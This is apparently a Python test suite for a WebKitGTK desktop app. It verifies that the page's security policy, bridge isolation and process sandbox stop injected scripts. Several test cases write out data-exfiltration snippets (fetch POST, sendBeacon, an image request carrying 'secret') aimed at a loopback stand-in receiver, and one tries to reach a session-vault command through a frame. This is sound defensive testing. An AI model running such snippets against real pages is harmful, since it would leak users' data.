"""End to end: what a script in the page can reach, in the real program's WebKitGTK window under
Xvfb. The page renders texts that customers and teammates typed, so a script that slips in must
find no other address to send data to, no eval, no host bridge in a frame, and a web process in
a sandbox.
"""
import http.server
import os
import threading
import unittest
import urllib.parse

from harness import Desktop, DesktopTestCase, UserHome, program_processes
from harness import setUpModule, tearDownModule  # noqa: F401 (the module's fixture)

# The service origin the test build's page talks to (host/test.sh sets it).
SERVICE_ORIGIN = os.environ.get("CORVANE_SERVICE_ORIGIN", "http://127.0.0.1:19087").rstrip("/")


class Receiver:
    """A loopback HTTP server on a port of its own that records every request reaching it: the
    address a stray script would send data to."""

    def __init__(self):
        received = self.received = []

        class Handler(http.server.BaseHTTPRequestHandler):
            def do_GET(self):
                received.append(self.path)
                self.send_response(200)
                self.send_header("Access-Control-Allow-Origin", "*")
                self.send_header("Content-Type", "image/gif")
                self.end_headers()
                self.wfile.write(b"GIF89a\x01\x00\x01\x00\x00\x00\x00;")

            do_POST = do_GET

            def log_message(self, *args):
                pass

        self.server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
        self.origin = f"http://127.0.0.1:{self.server.server_address[1]}"
        threading.Thread(target=self.server.serve_forever, daemon=True).start()

    def close(self):
        self.server.shutdown()
        self.server.server_close()


class PolicyTest(DesktopTestCase):
    def setUp(self):
        self.receiver = Receiver()
        self.addCleanup(self.receiver.close)
        super().setUp()

    def attempt(self, body):
        """Runs `body` (async JavaScript with `receiver`, the other address) in the page; answers
        {result, violations}. WebDriver's own scripts are not the page's and are not held to the
        policy; what they create and run in the page is."""
        return self.app.async_script("""
            const [receiver, done] = arguments;
            const violations = [];
            const seen = (event) => violations.push(event.effectiveDirective || event.violatedDirective);
            document.addEventListener('securitypolicyviolation', seen);
            const settle = (result) => setTimeout(() => {
              document.removeEventListener('securitypolicyviolation', seen);
              done({result, violations});
            }, 300);
            (async () => {""" + body + """})(receiver).then(settle, (e) => settle('threw ' + String(e)));
        """, self.receiver.origin)

    def test_the_policy_names_only_the_service_and_closes_forms_base_and_frames(self):
        policy = self.app.async_script("""
            const done = arguments[0];
            fetch('/').then((r) => done(r.headers.get('Content-Security-Policy')), (e) => done(String(e)));
        """)
        directives = {part.split()[0]: part.split()[1:] for part in policy.split(";") if part.strip()}
        service = urllib.parse.urlsplit(SERVICE_ORIGIN)
        service = f"{service.scheme}://{service.netloc}"
        self.assertEqual(directives["connect-src"], ["'self'", "ipc:", "data:", service])
        self.assertEqual(directives["img-src"], ["'self'", "asset:", "http://asset.localhost", "data:", "blob:", service])
        self.assertEqual(directives["script-src"], ["'self'"])
        for name in ("form-action", "base-uri", "frame-src"):
            self.assertEqual(directives[name], ["'none'"], name)

    def test_a_script_cannot_send_to_another_address_or_eval(self):
        cases = [
            ("fetch", "await fetch(receiver + '/fetch', {method: 'POST', body: 'secret'}).then(() => 'sent', (e) => 'refused')",
             "connect-src"),
            ("beacon", "return navigator.sendBeacon(receiver + '/beacon', 'secret') ? 'queued' : 'refused'", "connect-src"),
            ("image", "return await new Promise((ok) => { const i = new Image(); i.onload = () => ok('loaded');"
                      " i.onerror = () => ok('refused'); i.src = receiver + '/image?secret'; })", "img-src"),
            ("eval", "try { return eval('1 + 1'); } catch (e) { return e.name; }", "script-src"),
            ("function", "try { return new Function('return 2')(); } catch (e) { return e.name; }", "script-src"),
            ("form", "const f = document.createElement('form'); f.method = 'post'; f.action = receiver + '/form';"
                     " f.target = 'nowhere'; document.body.appendChild(f); f.submit(); f.remove(); return 'submitted'",
             "form-action"),
            ("base", "const b = document.createElement('base'); b.href = receiver + '/'; document.head.appendChild(b);"
                     " const resolved = new URL('x', document.baseURI).origin; b.remove(); return resolved",
             "base-uri"),
            ("frame", "const f = document.createElement('iframe'); f.src = receiver + '/frame';"
                      " document.body.appendChild(f); await new Promise((ok) => setTimeout(ok, 300)); f.remove();"
                      " return 'added'", "frame-src"),
        ]
        for name, body, directive in cases:
            with self.subTest(name):
                outcome = self.attempt(body)
                self.assertIn(directive, outcome["violations"], outcome)
                self.assertNotIn(outcome["result"], ("sent", "loaded", 2), outcome)
        self.assertEqual(self.receiver.received, [])

    def test_the_page_keeps_what_it_needs(self):
        # Its own files and data: images (the stylesheet's check mark), and the service of the build.
        outcome = self.attempt("""
            const image = await new Promise((ok) => { const i = new Image(); i.onload = () => ok('loaded');
              i.onerror = () => ok('refused');
              i.src = "data:image/svg+xml,%3Csvg xmlns='http://www.w3.org/2000/svg' width='1' height='1'/%3E"; });
            const own = await fetch('/index.html').then((r) => r.status, (e) => String(e));
            // Whether the test service runs or not, the request may leave (no violation).
            await fetch('""" + SERVICE_ORIGIN + """/health', {mode: 'no-cors'}).catch(() => null);
            return {image, own};
        """)
        self.assertEqual(outcome["result"], {"image": "loaded", "own": 200})
        self.assertEqual(outcome["violations"], [])
        self.assertTrue(self.app.script("return !!document.querySelector('#root').children.length"))


class BridgeReachTest(DesktopTestCase):
    def test_no_page_script_or_frame_sees_the_raw_handlers(self):
        reach = self.app.async_script("""
            const done = arguments[0];
            const handlers = (w) => {
              try {
                const h = w.webkit && w.webkit.messageHandlers;
                return {corvane: !!(h && h.corvane), window: !!(h && h.corvaneWindow), painted: !!(h && h.corvaneFirstFrame), entry: !!w.__CORVANE_HOST__};
              } catch (e) {
                return 'no access: ' + String(e);
              }
            };
            (async () => {
              const top = handlers(window);
              // A same-origin child frame made by a script: about:blank, which the navigation
              // policy leaves in place, and one asked to show the page itself.
              const blank = document.createElement('iframe');
              document.body.appendChild(blank);
              const child = handlers(blank.contentWindow);
              let posted = 'no handler';
              const h = blank.contentWindow.webkit && blank.contentWindow.webkit.messageHandlers;
              if (h && h.corvane) {
                posted = await h.corvane.postMessage(JSON.stringify({command: 'load_session_vault', args: {}}))
                  .then((answer) => 'answered ' + answer, (e) => 'rejected ' + String(e));
              }
              const same = document.createElement('iframe');
              same.src = '/index.html';
              document.body.appendChild(same);
              await new Promise((ok) => setTimeout(ok, 1000));
              let framed;
              try {
                framed = {href: same.contentWindow.location.href, ...handlers(same.contentWindow)};
              } catch (e) {
                framed = 'no access: ' + String(e);
              }
              blank.remove();
              same.remove();
              const works = await window.__CORVANE_HOST__.invoke('load_session_vault', {})
                .then((v) => typeof v, (e) => 'rejected ' + String(e));
              done({top, child, posted, framed, works});
            })().catch((e) => done({error: String(e)}));
        """)
        self.assertNotIn("error", reach, reach)
        # The page's entry point works; the handlers behind it are nowhere in reach.
        self.assertEqual(reach["works"], "object")
        self.assertEqual(reach["top"], {"corvane": False, "window": False, "painted": False, "entry": True})
        self.assertEqual(reach["child"], {"corvane": False, "window": False, "painted": False, "entry": False})
        self.assertEqual(reach["posted"], "no handler")
        framed = reach["framed"]
        if isinstance(framed, dict):
            self.assertFalse(framed["corvane"] or framed["window"] or framed["entry"], framed)
            self.assertNotEqual(framed["href"], "corvane://localhost/index.html", "the frame showed the page")

    def test_calls_answer_in_order_and_rejections_stay_texts(self):
        # The entry point relays through the bridge's own world; answers find their callers.
        outcome = self.app.async_script("""
            const done = arguments[0];
            const host = window.__CORVANE_HOST__;
            Promise.all([
              host.invoke('load_session_vault', {}).then((v) => 'vault ' + typeof v),
              host.invoke('no_such_command', {}).then(() => 'answered', (e) => typeof e + ' ' + e),
              host.invoke('load_session_vault', {}).then((v) => 'vault ' + typeof v),
            ]).then(done, (e) => done('failed ' + String(e)));
        """)
        self.assertEqual(outcome, ["vault object", "string Command no_such_command not found", "vault object"])


class SandboxTest(unittest.TestCase):
    def start(self, env=None):
        home = UserHome()
        self.addCleanup(home.remove)
        home.env.update(env or {})
        app = Desktop(home)
        self.addCleanup(app.end)
        return home, app

    def log(self, home):
        with open(os.path.join(home.root, "webdriver.log"), encoding="utf-8", errors="replace") as f:
            return f.read()

    def test_the_web_process_runs_in_a_sandbox_of_its_own(self):
        home, app = self.start()
        processes = program_processes(home)
        program, _ = processes["program"]
        web, _ = processes["WebKitWebProcess"]
        # Other namespaces than the program's: it sees neither the program's processes nor the
        # user's files beyond what WebKit binds for it.
        for kind in ("pid", "net", "mnt"):
            self.assertNotEqual(os.readlink(f"/proc/{web}/ns/{kind}"), os.readlink(f"/proc/{program}/ns/{kind}"), kind)
        self.assertTrue(app.invoke("load_session_vault")["ok"])
        self.assertNotIn("without the web process sandbox", self.log(home))

    def test_a_machine_that_cannot_run_it_starts_without_it_and_says_so_once(self):
        home, app = self.start({"CORVANE_TEST_BWRAP": "/bin/false"})
        processes = program_processes(home)
        program, _ = processes["program"]
        web, _ = processes["WebKitWebProcess"]
        self.assertEqual(os.readlink(f"/proc/{web}/ns/pid"), os.readlink(f"/proc/{program}/ns/pid"))
        self.assertTrue(app.invoke("load_session_vault")["ok"])
        self.assertEqual(self.log(home).count("Corvane Desktop: the page runs without the web process sandbox: bwrap "
                                              "cannot make the namespaces it needs here"), 1, self.log(home))

